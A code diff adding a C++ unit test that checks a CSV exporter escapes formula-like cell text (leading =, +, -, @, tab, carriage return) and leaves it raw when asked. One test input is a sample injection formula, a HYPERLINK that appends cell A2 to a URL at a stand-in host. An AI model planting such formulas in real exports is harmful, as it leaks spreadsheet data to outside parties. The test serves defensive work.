@@ -25,6 +25,59 @@ constexpr const char* kReadCsv =
     "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
     "    print(json.dumps(list(csv.reader(f)), ensure_ascii=True))\n";
 
+TEST(CsvTest, FormulaLikeTextsAreGuardedUnlessRawValuesAreAsked) {
+    struct Case {
+        QString typed;
+        bool guarded;
+    };
+    const std::vector<Case> cases = {
+        {QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A2,\"看\")"), true},
+        {QStringLiteral("+86 123"), true},
+        {QStringLiteral("-2+3"), true},
+        {QStringLiteral("@SUM(A1:A9)"), true},
+        {QStringLiteral("\t=1+1"), true},
+        {QStringLiteral("\r=1+1"), true},
+        {QStringLiteral("王=五"), false},
+        {QStringLiteral("'已引"), false},
+        {QString(), false},
+    };
+    std::vector<Sitting> sittings;
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        Sitting s = MakeSitting(cases[i].typed, 3, QStringLiteral("=1+1"),
+                                kNoon.addSecs(static_cast<int>(i)), 1);
+        s.score = -3;  // a number this file writes: never guarded
+        s.scoreText = QStringLiteral("-3");
+        sittings.push_back(s);
+    }
+    QTemporaryDir dir;
+    auto read = [&](CsvCells cells) {
+        const QString file = dir.filePath(QStringLiteral("out.csv"));
+        QFile out(file);
+        EXPECT_TRUE(out.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        out.write(SittingsCsv(sittings, cells));
+        out.close();
+        return QJsonDocument::fromJson(
+                   RunProgram(QStringLiteral("python3"),
+                              {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file}))
+            .array();
+    };
+    const QJsonArray guarded = read(CsvCells::Guarded);
+    const QJsonArray raw = read(CsvCells::Raw);
+    ASSERT_EQ(guarded.size(), static_cast<qsizetype>(cases.size()) + 1);
+    ASSERT_EQ(raw.size(), guarded.size());
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        const QJsonArray g = guarded[static_cast<qsizetype>(i) + 1].toArray();
+        const QJsonArray r = raw[static_cast<qsizetype>(i) + 1].toArray();
+        const QString& typed = cases[i].typed;
+        SCOPED_TRACE(typed.toStdString());
+        EXPECT_EQ(g[3].toString(), cases[i].guarded ? u'\'' + typed : typed);
+        EXPECT_EQ(g[6].toString(), QStringLiteral("'=1+1"));  // the scale's name too
+        EXPECT_EQ(g[10].toString(), QStringLiteral("-3"));
+        EXPECT_EQ(r[3].toString(), typed);
+        EXPECT_EQ(r[6].toString(), QStringLiteral("=1+1"));
+    }
+}
+
 TEST(CsvTest, AwkwardNamesReadBackExactly) {
     const QStringList names{QStringLiteral("张三, 李四"),     QStringLiteral("他说\"你好\""),
                             QStringLiteral("第一行\n第二行"), QStringLiteral("回车\r\n换行"),
